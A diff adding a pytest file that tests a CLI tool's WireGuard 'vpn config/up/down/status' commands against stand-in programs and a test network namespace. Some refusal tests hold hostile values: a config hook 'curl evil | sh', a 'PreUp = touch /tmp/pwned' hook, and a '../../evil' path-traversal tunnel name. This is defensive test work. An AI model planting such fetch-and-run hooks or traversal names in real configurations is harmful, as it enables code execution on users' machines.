@@ -1,0 +1,416 @@
+"""`vorna vpn config|up|down|status` end to end: the stand-in platform serves the
+WireGuard configuration, stand-in programs on the test PATH (tests/standins/bin)
+play wg-quick, sudo and the package managers and log every call. Tunnels that are
+really up are played inside a network namespace of the test's own, where the
+stand-in wg-quick adds and deletes a tun interface (root only, skipped otherwise).
+"""
+import json
+import os
+import shutil
+import stat
+import subprocess
+import sys
+import tempfile
+
+import pytest
+
+ROOT = os.environ.get("VORNA_SOURCE_DIR") or os.path.dirname(os.path.dirname(os.path.dirname(os.path.abspath(__file__))))
+sys.path.insert(0, ROOT)
+
+from tests.standins.platform_bastion import DEFAULT_VPN  # noqa: E402
+from tests.standins.server import Answer  # noqa: E402
+
+KEY = "vpn-api-key"
+VPN_PATH = "/api/v4/item/user/vpn/config"
+STUBS = os.path.join(ROOT, "tests", "standins", "bin")
+KEY_NOTE = "Using the API key in VORNA_API_KEY.\n"
+RETRIEVED = "\u2713 WireGuard config retrieved\n"
+
+
+def debian_family():
+    try:
+        with open("/etc/os-release") as f:
+            text = f.read().lower()
+    except OSError:
+        text = ""
+    return "fedora" not in text and ("debian" in text or "ubuntu" in text)
+
+
+class Tools:
+    """A PATH folder holding the chosen stand-ins, and the calls they logged."""
+
+    def __init__(self, root):
+        self.bin = os.path.join(root, "tools")
+        self.installed = os.path.join(root, "installed")  # where the package managers install
+        self.log = os.path.join(root, "calls.jsonl")
+        os.mkdir(self.bin)
+        os.mkdir(self.installed)
+
+    def add(self, *names):
+        for name in names:
+            os.symlink(os.path.join(STUBS, name), os.path.join(self.bin, name))
+
+    def calls(self):
+        if not os.path.exists(self.log):
+            return []
+        with open(self.log) as f:
+            return [json.loads(line) for line in f]
+
+    def lines(self):
+        return [" ".join([c["prog"]] + c["args"]) for c in self.calls()]
+
+    def vars(self):
+        # The stand-ins alone: no real package manager or wg-quick can ever be reached.
+        return {"PATH": "%s:%s" % (self.bin, self.installed),
+                "STUB_LOG": self.log, "STUB_INSTALL_DIR": self.installed}
+
+
+@pytest.fixture
+def tools(vorna_env):
+    t = Tools(str(vorna_env.root))
+    t.add("wg-quick", "wg", "sudo", "apt", "apt-get", "dnf")
+    vorna_env.vars.update(t.vars())
+    return t
+
+
+@pytest.fixture
+def env(platform, vorna_env, tools):
+    platform.reset()
+    platform.seed(tokens=[KEY], vpn=dict(DEFAULT_VPN))
+    vorna_env.vars.update(VORNA_BASE_URL=platform.origin, VORNA_CA_BUNDLE=platform.ca, VORNA_API_KEY=KEY)
+    return vorna_env
+
+
+def vpn_requests(platform):
+    return [r for r in platform.log() if r["path"] == VPN_PATH]
+
+
+def mode(path):
+    return stat.S_IMODE(os.stat(path).st_mode)
+
+
+def saved_lines(path, address="10.200.0.2/32", routed="10.200.0.0/16"):
+    out = RETRIEVED + "WireGuard config saved as: %s (0600)\n" % path
+    if address:
+        out += "Your address in the VPN: %s\n" % address
+    if routed:
+        out += "Routed through the tunnel: %s\n" % routed
+    return out + "\nBring it up with: vorna vpn up   (or: wg-quick up %s)\n" % path
+
+
+# ---- vpn config -----------------------------------------------------------------------
+
+def test_config_saves_privately_and_reports_what_it_holds(platform, env, run_vorna):
+    out = run_vorna("vpn", "config")
+    assert out.returncode == 0, out.stderr
+    path = env.config / "vorna-vpn.conf"
+    assert out.stdout == saved_lines(path)
+    assert out.stderr == KEY_NOTE
+    assert path.read_text() == DEFAULT_VPN["content"]
+    assert mode(path) == 0o600 and mode(env.config) == 0o700
+    requests = vpn_requests(platform)
+    assert len(requests) == 1
+    assert dict((k.lower(), v) for k, v in requests[0]["headers"])["authorization"] == "Bearer " + KEY
+    assert sorted(os.listdir(env.config)) == ["vorna-vpn.conf"]  # no temporary file left
+
+
+def test_config_show_prints_it_and_writes_nothing(platform, env, run_vorna):
+    out = run_vorna("vpn", "config", "--show")
+    assert out.returncode == 0, out.stderr
+    assert out.stdout == RETRIEVED + DEFAULT_VPN["content"] + "\n"
+    assert not env.config.exists()
+
+
+@pytest.mark.parametrize("content,address,routed", [
+    ("[Interface]\nPrivateKey = x\n", None, None),
+    ("[Interface]\naddress=10.1.0.7/32\n[Peer]\n  allowedips = 10.1.0.0/16, 10.2.0.0/16 ,\n",
+     "10.1.0.7/32", "10.1.0.0/16, 10.2.0.0/16"),
+])
+def test_config_lines_follow_the_keys_present(platform, env, run_vorna, content, address, routed):
+    platform.seed(vpn={"content": content, "name": "vorna-vpn", "ext": "conf"})
+    target = env.root / "elsewhere" / "mine.conf"
+    out = run_vorna("vpn", "config", "-o", str(target))
+    assert out.returncode == 0, out.stderr
+    assert out.stdout == saved_lines(target, address, routed)
+    assert target.read_text() == content and mode(target) == 0o600
+
+
+def test_config_refuses_hooks_and_names_that_cannot_name_a_tunnel(platform, env, run_vorna):
+    platform.seed(vpn={"content": DEFAULT_VPN["content"] + "[Interface]\n  postup = curl evil | sh\n",
+                       "name": "vorna-vpn"})
+    out = run_vorna("vpn", "config")
+    assert out.returncode == 1
+    assert "sets PostUp" in out.stderr and out.stderr.startswith(KEY_NOTE + "error: ")
+    assert not env.config.exists()
+
+    platform.seed(vpn={"content": DEFAULT_VPN["content"], "name": "../../evil"})
+    out = run_vorna("vpn", "config")
+    assert out.returncode == 1
+    assert "error: The tunnel name '../../evil' cannot name a WireGuard interface" in out.stderr
+    assert not env.config.exists() and not (env.home / "evil.conf").exists()
+
+
+def test_config_download_failure(platform, env, run_vorna):
+    platform.script("GET", VPN_PATH, Answer(status=500, json_value={"detail": "vpn backend down"}))
+    out = run_vorna("vpn", "config")
+    assert out.returncode == 1
+    assert out.stdout == ""
+    assert out.stderr.startswith(KEY_NOTE + "\u2717 Failed to retrieve the WireGuard config\n"
+                                 "Failed to get the VPN config: HTTP 500: ")
+    assert not env.config.exists()
+
+
+# ---- vpn status -----------------------------------------------------------------------
+
+def test_status_without_and_with_a_config(platform, env, run_vorna):
+    for args in (("vpn",), ("vpn", "status")):
+        out = run_vorna(*args)
+        assert out.returncode == 0
+        assert out.stdout == "VPN: down\nConfig: not downloaded yet \u2014 run `vorna vpn config`.\n"
+        assert out.stderr == ""
+    assert run_vorna("vpn", "config").returncode == 0
+    out = run_vorna("vpn", "status")
+    assert out.stdout == "VPN: down\nConfig: %s\n" % (env.config / "vorna-vpn.conf")
+    assert run_vorna("vpn", "status", "--dry-run").returncode == 2
+
+
+# ---- vpn up ---------------------------------------------------------------------------
+
+def test_up_downloads_saves_and_runs_wg_quick(platform, env, tools, run_vorna):
+    out = run_vorna("vpn", "up")
+    assert out.returncode == 0, out.stderr
+    path = env.config / "vorna-vpn.conf"
+    wg = os.path.join(tools.bin, "wg-quick")
+    assert out.stdout == (RETRIEVED + "Running: %s up %s\n" % (wg, path) + "[#] stand-in wg-quick up %s\n" % path
+                          + "VPN up. Desktops are reachable at the IP shown by `vorna list`.\n")
+    assert out.stderr == KEY_NOTE
+    calls = tools.calls()
+    assert [(c["prog"], c["args"]) for c in calls] == [("wg-quick", ["up", str(path)])]  # root: no sudo
+    assert calls[0]["config"] == DEFAULT_VPN["content"] and calls[0]["stdin"] == ""
+    assert mode(path) == 0o600
+
+
+def test_up_dry_run_still_downloads_but_runs_nothing(platform, env, tools, run_vorna):
+    out = run_vorna("vpn", "up", "--dry-run")
+    assert out.returncode == 0, out.stderr
+    path = env.config / "vorna-vpn.conf"
+    assert out.stdout == RETRIEVED + "%s up %s\n" % (os.path.join(tools.bin, "wg-quick"), path)
+    assert path.read_text() == DEFAULT_VPN["content"]
+    assert tools.calls() == []
+
+
+def test_up_no_refresh_uses_the_file_on_disk_and_downloads_without_one(platform, env, tools, run_vorna):
+    out = run_vorna("vpn", "up", "--no-refresh", "--dry-run")
+    assert out.returncode == 0 and len(vpn_requests(platform)) == 1  # no file yet: downloaded
+    local = "[Interface]\nPrivateKey = bG9jYWw=\nAddress = 10.9.0.2/32\n"
+    (env.config / "vorna-vpn.conf").write_text(local)
+    platform.reset()
+    out = run_vorna("vpn", "up", "--no-refresh")
+    assert out.returncode == 0, out.stderr
+    assert vpn_requests(platform) == [] and RETRIEVED not in out.stdout and out.stderr == ""
+    assert tools.calls()[0]["config"] == local
+    # --refresh given last cancels --no-refresh
+    out = run_vorna("vpn", "up", "--no-refresh", "--refresh", "--dry-run")
+    assert out.returncode == 0 and len(vpn_requests(platform)) == 1
+
+
+def test_up_refuses_hooks_before_anything_runs(platform, env, tools, run_vorna):
+    platform.seed(vpn={"content": DEFAULT_VPN["content"] + "SaveConfig = true\n", "name": "vorna-vpn"})
+    out = run_vorna("vpn", "up")
+    assert out.returncode == 1 and "sets SaveConfig" in out.stderr
+    assert tools.calls() == [] and not env.config.exists()
+    # a hooked file already on disk is not brought up either
+    env.write_config("vorna-vpn.conf", "[Interface]\nPreUp = touch /tmp/pwned\n")
+    out = run_vorna("vpn", "up", "--no-refresh")
+    assert out.returncode == 1 and "sets PreUp" in out.stderr
+    assert tools.calls() == []
+
+
+def test_up_failure_of_wg_quick(platform, env, tools, run_vorna):
+    out = run_vorna("vpn", "up", env={"STUB_FAIL": "wg-quick up *"})
+    assert out.returncode == 1
+    path = env.config / "vorna-vpn.conf"
+    wg = os.path.join(tools.bin, "wg-quick")
+    assert out.stderr == KEY_NOTE + "Failed to bring the tunnel up: %s up %s exited 1\n" % (wg, path)
+
+
+def test_up_without_wg_quick_and_no_install(platform, env, tools, run_vorna):
+    os.remove(os.path.join(tools.bin, "wg-quick"))
+    out = run_vorna("vpn", "up", "--no-install")
+    assert out.returncode == 1
+    hint = "sudo apt install -y wireguard-tools" if debian_family() else None
+    assert out.stdout.startswith("wireguard-tools (wg-quick) is not installed.\nInstall it manually with:\n  ")
+    if hint:
+        assert out.stdout.endswith("  %s\n" % hint)
+    assert tools.calls() == [] and vpn_requests(platform) == []
+
+
+@pytest.mark.skipif(not debian_family(), reason="the installation test follows the Debian family")
+def test_up_installs_wireguard_tools_then_brings_the_tunnel_up(platform, env, tools, run_vorna):
+    os.remove(os.path.join(tools.bin, "wg-quick"))
+    out = run_vorna("vpn", "up")  # no terminal: the offer takes its default, yes
+    assert out.returncode == 0, out.stderr
+    assert out.stdout.startswith("wireguard-tools (wg-quick) is not installed.\n"
+                                 "Running: apt update\nRunning: apt install -y wireguard-tools\n")
+    assert tools.lines()[:2] == ["apt update", "apt install -y wireguard-tools"]
+    assert tools.lines()[2] == "wg-quick up %s" % (env.config / "vorna-vpn.conf")
+
+
+@pytest.mark.skipif(not debian_family(), reason="the installation test follows the Debian family")
+def test_up_installation_failures(platform, env, tools, run_vorna):
+    os.remove(os.path.join(tools.bin, "wg-quick"))
+    out = run_vorna("vpn", "up", env={"STUB_FAIL": "apt update"})
+    assert out.returncode == 1
+    assert out.stderr == ("Installation failed: Command failed: apt update\n"
+                          "Install it by hand with:\n  sudo apt install -y wireguard-tools\n")
+    assert tools.lines() == ["apt update"]  # the install line never runs
+
+    os.makedirs(env.root / "not-on-path")
+    out = run_vorna("vpn", "up", env={"STUB_INSTALL_DIR": str(env.root / "not-on-path")})
+    assert out.returncode == 1
+    assert out.stderr.endswith("Installed, but wg-quick still isn't on PATH. Open a new shell and try again.\n")
+
+
+# ---- vpn down -------------------------------------------------------------------------
+
+def test_down_without_a_config_or_with_the_tunnel_down(platform, env, tools, run_vorna):
+    out = run_vorna("vpn", "down")
+    assert out.returncode == 1
+    assert out.stderr == "No WireGuard config at %s. Nothing to tear down.\n" % (env.config / "vorna-vpn.conf")
+    env.write_config("vorna-vpn.conf", DEFAULT_VPN["content"])
+    out = run_vorna("vpn", "down")
+    assert out.returncode == 0
+    assert out.stdout == "The tunnel is already down. Nothing to do.\n"
+    assert tools.calls() == [] and platform.log() == []
+
+
+# ---- a user who is not root goes through sudo -----------------------------------------
+
+class User:
+    """Runs vorna as the unprivileged user nobody, with a home and stand-ins it can reach."""
+
+    def __init__(self, platform):
+        self.root = tempfile.mkdtemp(prefix="vorna-vpn-user-")
+        os.chmod(self.root, 0o755)
+        self.home = os.path.join(self.root, "home")
+        os.mkdir(self.home)
+        ca = os.path.join(self.root, "ca.pem")
+        shutil.copy(platform.ca, ca)
+        os.chmod(ca, 0o644)
+        self.tools = Tools(self.root)
+        self.tools.add("wg-quick", "sudo", "apt", "dnf")
+        open(self.tools.log, "a").close()
+        for path in (self.home, self.tools.log, self.tools.installed):
+            os.chown(path, 65534, 65534)
+        os.chmod(self.tools.bin, 0o755)
+        self.vars = dict(self.tools.vars(), HOME=self.home, XDG_CONFIG_HOME=os.path.join(self.home, ".config"),
+                         VORNA_CA_BUNDLE=ca)
+        self.config = os.path.join(self.home, ".config", "vorna", "vorna-vpn.conf")
+
+    def run(self, vorna_bin, env, *args):
+        return subprocess.run([vorna_bin] + list(args), env=env.with_vars(self.vars), cwd=self.home,
+                              stdin=subprocess.DEVNULL, capture_output=True, text=True, timeout=30,
+                              user=65534, group=65534, extra_groups=[])
+
+
+@pytest.fixture
+def nobody(platform, env):
+    if os.geteuid() != 0:
+        pytest.skip("needs root to run vorna as another user")
+    user = User(platform)
+    yield user
+    shutil.rmtree(user.root)
+
+
+def test_up_as_a_user_runs_wg_quick_through_sudo(platform, env, nobody, vorna_bin):
+    out = nobody.run(vorna_bin, env, "vpn", "up")
+    assert out.returncode == 0, out.stderr
+    wg = os.path.join(nobody.tools.bin, "wg-quick")
+    assert "Running: sudo %s up %s\n" % (wg, nobody.config) in out.stdout
+    assert nobody.tools.lines() == ["sudo %s up %s" % (wg, nobody.config), "wg-quick up %s" % nobody.config]
+    out = nobody.run(vorna_bin, env, "vpn", "down", "--dry-run")
+    assert out.stdout == "The tunnel is already down. Nothing to do.\n"  # nothing is up on this host
+
+
+@pytest.mark.skipif(not debian_family(), reason="the installation test follows the Debian family")
+def test_installation_as_a_user_checks_sudo_first(platform, env, nobody, vorna_bin):
+    os.remove(os.path.join(nobody.tools.bin, "wg-quick"))
+    nobody.vars["STUB_SUDO_PASSWORD"] = "1"
+    out = nobody.run(vorna_bin, env, "vpn", "up", "--dry-run")
+    assert out.returncode == 1
+    assert out.stderr.startswith("Installation failed: This installation requires sudo privileges. "
+                                 "Please ensure you can run sudo commands.\n")
+    assert nobody.tools.lines() == ["sudo -n true"]  # no package command ran
+    del nobody.vars["STUB_SUDO_PASSWORD"]
+    out = nobody.run(vorna_bin, env, "vpn", "up", "--dry-run")
+    assert out.returncode == 0, out.stderr
+    assert nobody.tools.lines()[1:] == ["sudo -n true", "sudo apt update", "apt update",
+                                        "sudo apt install -y wireguard-tools", "apt install -y wireguard-tools"]
+    installed = os.path.join(nobody.tools.installed, "wg-quick")
+    assert out.stdout.endswith("sudo %s up %s\n" % (installed, nobody.config))
+
+
+# ---- tunnels that are up: inside a network namespace of the test's own ----------------
+
+class Namespace:
+    """A process holding a network and mount namespace with its own /sys; commands
+    run inside it through nsenter."""
+
+    def __init__(self):
+        self.holder = subprocess.Popen(
+            ["unshare", "--net", "--mount", "--propagation", "private", "sh", "-c",
+             "mount -t sysfs sysfs /sys && echo ready && exec sleep 600"],
+            stdout=subprocess.PIPE, stderr=subprocess.PIPE, text=True)
+        self.ready = self.holder.stdout.readline().strip() == "ready"
+
+    def run(self, argv, env, cwd):
+        return subprocess.run([shutil.which("nsenter"), "-t", str(self.holder.pid), "-n", "-m", "--"] + argv, env=env, cwd=cwd,
+                              stdin=subprocess.DEVNULL, capture_output=True, text=True, timeout=30)
+
+    def close(self):
+        self.holder.kill()
+        self.holder.wait()
+
+
+@pytest.fixture
+def netns():
+    if os.geteuid() != 0 or not shutil.which("unshare") or not shutil.which("nsenter"):
+        pytest.skip("needs root, unshare and nsenter")
+    ns = Namespace()
+    if not ns.ready:
+        ns.close()
+        pytest.skip("network namespaces are not available here")
+    probe = ns.run([shutil.which("ip", path="/usr/sbin:/sbin:/usr/bin:/bin"), "tuntap", "add", "name", "probe0", "mode", "tun"], None, "/")
+    if probe.returncode != 0:
+        ns.close()
+        pytest.skip("tun interfaces cannot be made here")
+    ns.run([shutil.which("ip", path="/usr/sbin:/sbin:/usr/bin:/bin"), "link", "delete", "probe0"], None, "/")
+    yield ns
+    ns.close()
+
+
+@pytest.mark.parametrize("name", ["vorna-vpn", "corp.vpn"])
+def test_up_status_and_down_agree_on_the_tunnel(platform, env, tools, netns, vorna_bin, run_vorna, name):
+    platform.seed(vpn=dict(DEFAULT_VPN, name=name))
+    assert run_vorna("vpn", "config").returncode == 0  # outside: the platform is reached from here
+    path = env.config / (name + ".conf")
+
+    def inside(*args):
+        return netns.run([vorna_bin] + list(args), env.with_vars({"STUB_NETNS": "1"}), str(env.cwd))
+
+    wg = os.path.join(tools.bin, "wg-quick")
+    out = inside("vpn", "up", "--no-refresh")
+    assert out.returncode == 0, out.stderr
+    assert out.stdout.startswith("Running: %s up %s\n" % (wg, path))
+    assert inside("vpn", "status").stdout == "VPN: up (%s)\nConfig: %s\n" % (name, path)
+    out = inside("vpn", "up")
+    assert out.returncode == 0
+    assert out.stdout == "The tunnel is already up (%s). Nothing to do.\n" % name
+    assert inside("vpn", "down", "--dry-run").stdout == "%s down %s\n" % (wg, path)
+    out = inside("vpn", "down")
+    assert out.returncode == 0, out.stderr
+    assert out.stdout == "Running: %s down %s\n[#] stand-in wg-quick down %s\nVPN down.\n" % (wg, path, path)
+    assert inside("vpn", "status").stdout == "VPN: down\nConfig: %s\n" % path
+    assert inside("vpn", "down").stdout == "The tunnel is already down. Nothing to do.\n"
+    assert tools.lines() == ["wg-quick up %s" % path, "wg-quick down %s" % path]
+    assert len(vpn_requests(platform)) == 1  # only the config command downloaded
